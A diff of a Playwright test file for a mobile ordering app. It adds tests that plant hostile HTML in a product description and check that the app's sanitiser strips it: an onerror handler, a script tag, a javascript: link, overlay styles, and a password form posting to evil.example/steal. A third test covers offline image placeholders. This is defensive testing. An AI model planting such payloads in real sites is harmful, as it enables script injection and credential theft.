@@ -85,17 +85,17 @@ describe('ordering on behalf of a customer', () => {
     const goodsId = await home.locator('.odv-goods-row').first().getAttribute('data-goods-id');
     const db = new Database(app.dbFile);
     db.prepare('UPDATE goods SET description = ? WHERE id = ?').run(
-      '<p class="planted">好货<img src="x" onerror="window.__ran=1"><script>window.__ran=2</script><a href="javascript:window.__ran=3">详情</a></p>',
+      '<p id="planted">好货<img src="x" onerror="window.__ran=1"><script>window.__ran=2</script><a href="javascript:window.__ran=3">详情</a></p>',
       Number(goodsId),
     );
     db.close();
     await home.locator('.odv-goods-row').first().click();
     const detail = screen(page, 'valetorder_product_detail');
-    await detail.locator('.planted').waitFor();
-    await detail.locator('.planted a').click();
+    await detail.locator('#planted').waitFor();
+    await detail.locator('#planted a').click();
     await page.waitForTimeout(300);
     expect(await page.evaluate(() => (window as { __ran?: number }).__ran)).toBeUndefined();
-    const html = await detail.locator('.planted').evaluate((el) => el.outerHTML);
+    const html = await detail.locator('#planted').evaluate((el) => el.outerHTML);
     expect(html).not.toMatch(/onerror|<script|javascript:/);
     expect(html).toContain('好货');
     // The planted handler is also refused by the page's policy while the sanitiser reads it: that
@@ -103,6 +103,86 @@ describe('ordering on behalf of a customer', () => {
     const planted = cspViolations.filter((v) => v.startsWith('script-src-attr '));
     expect(planted.length).toBeLessThanOrEqual(1);
     cspViolations.splice(0, cspViolations.length, ...cspViolations.filter((v) => !planted.includes(v)));
+    await context.close();
+  });
+
+  it('keeps a hostile description inside its box: text formatting and pictures stay; styles, classes and forms go; links leave the app', async () => {
+    const { context, page } = await signedInPhone(app);
+    const home = screen(page, 'page/index/index');
+    const goodsId = await home.locator('.odv-goods-row').first().getAttribute('data-goods-id');
+    const picture = (await home.locator('.odv-goods-row img').first().getAttribute('src')) ?? '';
+    const db = new Database(app.dbFile);
+    db.prepare('UPDATE goods SET description = ? WHERE id = ?').run(
+      [
+        '<style>.odv-pdetail__name { color: rgb(0, 255, 0) !important; }</style>',
+        `<p>好货<b>加粗</b><i>斜体</i><img src="${picture}" alt="细节图"></p>`,
+        '<div style="position:fixed;inset:0;z-index:9999;background:red">盖住</div>',
+        '<div class="van-overlay">也盖住</div>',
+        '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><select><option>1</option></select><textarea></textarea><button type="submit">提交</button></form>',
+        '<a href="https://example.com/more">外链</a>',
+      ].join(''),
+      Number(goodsId),
+    );
+    db.close();
+    await home.locator('.odv-goods-row').first().click();
+    const detail = screen(page, 'valetorder_product_detail');
+    const description = detail.locator('.odv-pdetail__description');
+    await description.getByText('好货').waitFor();
+    await shot(page, 'hostile-description');
+    expect(await description.locator('b, i, img').count()).toBe(3);
+    expect(await description.locator('style, form, input, select, option, textarea, button, [style], [class]').count()).toBe(0);
+    expect(await description.textContent()).toContain('盖住');
+    expect(await detail.locator('.odv-pdetail__name').evaluate((el) => getComputedStyle(el).color)).not.toBe('rgb(0, 255, 0)');
+    // Nothing of the description lies over the screen's bottom bar.
+    const cover = await page.evaluate(() => {
+      const at = document.elementFromPoint(window.innerWidth / 2, window.innerHeight - 20);
+      return !!at?.closest('.odv-pdetail__description');
+    });
+    expect(cover).toBe(false);
+    const link = description.getByRole('link', { name: '外链' });
+    expect([await link.getAttribute('target'), await link.getAttribute('rel')]).toEqual(['_blank', 'noopener noreferrer']);
+    await context.close();
+  });
+
+  it('goods pictures that cannot load show the placeholder in an intact row, and load once the network is back', async () => {
+    const { context, page } = await signedInPhone(app);
+    const asked: string[] = [];
+    let failing = true;
+    await page.route('**/media/**', (route) => {
+      asked.push(new URL(route.request().url()).pathname);
+      return failing ? route.abort('internetdisconnected') : route.continue();
+    });
+    await screen(page, 'page/index/index').getByText('更多 >>').click();
+    const list = screen(page, 'moregoods');
+    const rows = list.locator('.odv-goods-row');
+    await rows.nth(2).waitFor();
+    const pictures = () =>
+      rows.evaluateAll((els) =>
+        els.slice(0, 3).map((row) => {
+          const img = row.querySelector('img')!;
+          const box = row.getBoundingClientRect();
+          const name = row.querySelector('.odv-goods-row__name')!.getBoundingClientRect();
+          return {
+            own: img.getAttribute('src') === img.dataset.src,
+            loaded: img.complete && img.naturalWidth > 0,
+            size: [Math.round(img.getBoundingClientRect().width), Math.round(img.getBoundingClientRect().height)],
+            nameInside: name.right <= box.right + 0.5 && name.bottom <= box.bottom + 0.5,
+          };
+        }),
+      );
+    const placeholder = { own: false, loaded: true, size: [88, 88], nameInside: true };
+    await expect.poll(pictures).toEqual([placeholder, placeholder, placeholder]);
+    await shot(page, 'pictures-offline');
+    const failed = asked.length;
+    await page.waitForTimeout(500);
+    expect(asked).toHaveLength(failed);
+
+    // The device goes off line and comes back: the pictures are asked for again, once each.
+    await context.setOffline(true);
+    failing = false;
+    await context.setOffline(false);
+    const own = { own: true, loaded: true, size: [88, 88], nameInside: true };
+    await expect.poll(pictures).toEqual([own, own, own]);
     await context.close();
   });
 
